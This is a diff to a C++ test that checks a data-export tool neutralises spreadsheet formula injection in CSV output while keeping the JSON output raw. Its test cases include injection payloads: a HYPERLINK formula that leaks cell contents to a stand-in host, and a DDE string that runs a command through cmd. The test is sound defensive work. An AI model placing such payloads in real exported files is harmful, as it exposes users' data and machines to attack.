@@ -390,15 +390,17 @@ TEST_F(AfericaoExportTest, SpreadsheetFormulasInTextCellsAreNeutralised)
 {
     const QString id = QString::number(expectedIds(1, 0, {}).first());
     // The text columns the row shows: three of the measurement, and the
-    // carrier's name through its own table.
+    // carrier's name through its own table; every character a formula starts with.
     struct Caso { const char* coluna; const char* tabela; const char* chave; QString gravado, csv; };
     const char* const medicao = "vorel_fro.equipamento_ctl_temperatura";
+    const char* const daMedicao = "id_equipamento_ctl_temperatura = :id";
     const Caso casos[] = {
-        {"nome_motorista", medicao, "id_equipamento_ctl_temperatura = :id",
+        {"nome_motorista", medicao, daMedicao,
          "=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")"},
-        {"observacao", medicao, "id_equipamento_ctl_temperatura = :id", "\t=1+1", "'\t=1+1"},
-        {"marca_equipamento_frio", medicao, "id_equipamento_ctl_temperatura = :id", "@SUM(1+1)*cmd|' /C calc'!A0",
-         "'@SUM(1+1)*cmd|' /C calc'!A0"},
+        {"nome_motorista", medicao, daMedicao, "+55 11 4004-1234", "'+55 11 4004-1234"},
+        {"observacao", medicao, daMedicao, "\t=1+1", "'\t=1+1"},
+        {"observacao", medicao, daMedicao, "\r=1+1", "'\r=1+1"},
+        {"marca_equipamento_frio", medicao, daMedicao, "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
         {"razao_transportadora", "vorel_ven.transportadora",
          "sequencial_transportadora = (select sequencial_transportadora from vorel_fro.equipamento_ctl_temperatura "
          "where id_equipamento_ctl_temperatura = :id)",
@@ -406,31 +408,33 @@ TEST_F(AfericaoExportTest, SpreadsheetFormulasInTextCellsAreNeutralised)
     };
     TQuery grava;
     grava.DatabaseName = "Check";
-    for (const Caso& c : casos) {
-        const QString coluna = QString(c.coluna) == "razao_transportadora" ? "razao_social" : c.coluna;
-        grava.SQL.setText(QStringLiteral("update %1 set %2 = :v where %3").arg(c.tabela, coluna, c.chave));
-        grava.ParamByName("v").setAsString(c.gravado);
-        grava.ParamByName("id").setAsInteger(id.toInt());
-        grava.ExecSQL();
-    }
     // A negative number is no formula: it stays a number.
     grava.SQL.setText("update vorel_fro.equipamento_ctl_temperatura set temperatura_veiculo = -18.5 "
                       "where id_equipamento_ctl_temperatura = :id");
     grava.ParamByName("id").setAsInteger(id.toInt());
     grava.ExecSQL();
-    const Saida csv = run({"export", "--company", "1", "--scope", "all", "--id", id});
-    ASSERT_EQ(csv.status, 0) << csv.err.toStdString();
-    const QList<QStringList> records = parseCsv(QString::fromUtf8(csv.out));
-    ASSERT_EQ(records.size(), 2);
-    const QStringList& header = records[0];
-    for (const Caso& c : casos) EXPECT_EQ(records[1][header.indexOf(c.coluna)], c.csv) << c.coluna;
-    EXPECT_EQ(records[1][header.indexOf("temperatura_veiculo")], "-18.5");
+    for (const Caso& c : casos) {
+        SCOPED_TRACE(c.gravado.toStdString());
+        const QString coluna = QString(c.coluna) == "razao_transportadora" ? "razao_social" : c.coluna;
+        grava.SQL.setText(QStringLiteral("update %1 set %2 = :v where %3").arg(c.tabela, coluna, c.chave));
+        grava.ParamByName("v").setAsString(c.gravado);
+        grava.ParamByName("id").setAsInteger(id.toInt());
+        grava.ExecSQL();
 
-    const Saida json = run({"export", "--company", "1", "--scope", "all", "--id", id, "--format", "json"});
-    ASSERT_EQ(json.status, 0) << json.err.toStdString();
-    const QJsonObject row = QJsonDocument::fromJson(json.out).array().at(0).toObject();
-    for (const Caso& c : casos) EXPECT_EQ(row[c.coluna].toString(), c.gravado) << c.coluna;
-    EXPECT_EQ(row["temperatura_veiculo"].toDouble(), -18.5);
+        const Saida csv = run({"export", "--company", "1", "--scope", "all", "--id", id});
+        ASSERT_EQ(csv.status, 0) << csv.err.toStdString();
+        const QList<QStringList> records = parseCsv(QString::fromUtf8(csv.out));
+        ASSERT_EQ(records.size(), 2);
+        const QStringList& header = records[0];
+        EXPECT_EQ(records[1][header.indexOf(c.coluna)], c.csv);
+        EXPECT_EQ(records[1][header.indexOf("temperatura_veiculo")], "-18.5");
+
+        const Saida json = run({"export", "--company", "1", "--scope", "all", "--id", id, "--format", "json"});
+        ASSERT_EQ(json.status, 0) << json.err.toStdString();
+        const QJsonObject row = QJsonDocument::fromJson(json.out).array().at(0).toObject();
+        EXPECT_EQ(row[c.coluna].toString(), c.gravado);
+        EXPECT_EQ(row["temperatura_veiculo"].toDouble(), -18.5);
+    }
 }
 
 // --output writes the file whole or not at all: a disk that fills up (a file
